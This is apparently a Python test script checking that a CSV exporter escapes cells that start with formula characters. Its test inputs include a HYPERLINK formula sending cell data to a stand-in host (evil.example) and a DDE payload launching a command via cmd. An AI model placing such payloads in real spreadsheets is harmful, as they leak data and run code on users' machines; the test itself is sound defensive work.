#!/usr/bin/env python3
"""Both CSV exports read back as a spreadsheet reads them (Python's csv module): no cell starts
with a character that would run it as a formula, and each text is there whole after its
apostrophe."""
import csv
import os
import subprocess
import sys
import tempfile

DANGEROUS = "=+-@\t\r"
TEXTS = [
    '=HYPERLINK("http://evil.example/?"&A2;"Details")',
    "=1+2",
    "+41 Bern",
    "-2+3",
    "@SUM(A1:A9)",
    "\t=cmd|' /C calc'!A0",
    "\r=1",
    "anna",
    "Jörg; \"der\" Zweite",
    "a=b",
]


def expected(text):
    return "'" + text if text and text[0] in DANGEROUS else text


def read(path):
    with open(path, encoding="utf-8-sig", newline="") as f:
        return list(csv.reader(f, delimiter=";"))


def main():
    writer = sys.argv[1]
    failures = []
    with tempfile.TemporaryDirectory() as folder:
        subprocess.run([writer, folder] + TEXTS, check=True)
        table = read(os.path.join(folder, "klasse.csv"))
        if len(table) != len(TEXTS) + 1:
            failures.append("klasse.csv has %d rows" % len(table))
        for i, text in enumerate(TEXTS):
            name, keyboard = table[i + 1][0], table[i + 1][1]
            if name != expected(text):
                failures.append("klasse.csv name %r, expected %r" % (name, expected(text)))
            if keyboard != expected(text):
                failures.append("klasse.csv keyboard %r, expected %r" % (keyboard, expected(text)))
            results = read(os.path.join(folder, "ergebnisse_%d.csv" % i))
            if len(results) != 2 or results[1][0] != expected(text):
                failures.append("ergebnisse_%d.csv series %r, expected %r" % (i, results[1:], expected(text)))
        for path in sorted(os.listdir(folder)):
            for row in read(os.path.join(folder, path)):
                for cell in row:
                    if cell and cell[0] in DANGEROUS and not cell.lstrip("-").replace(",", "").isdigit():
                        failures.append("%s: cell %r would run" % (path, cell))
    for f in failures:
        print(f)
    return 1 if failures else 0


if __name__ == "__main__":
    sys.exit(main())
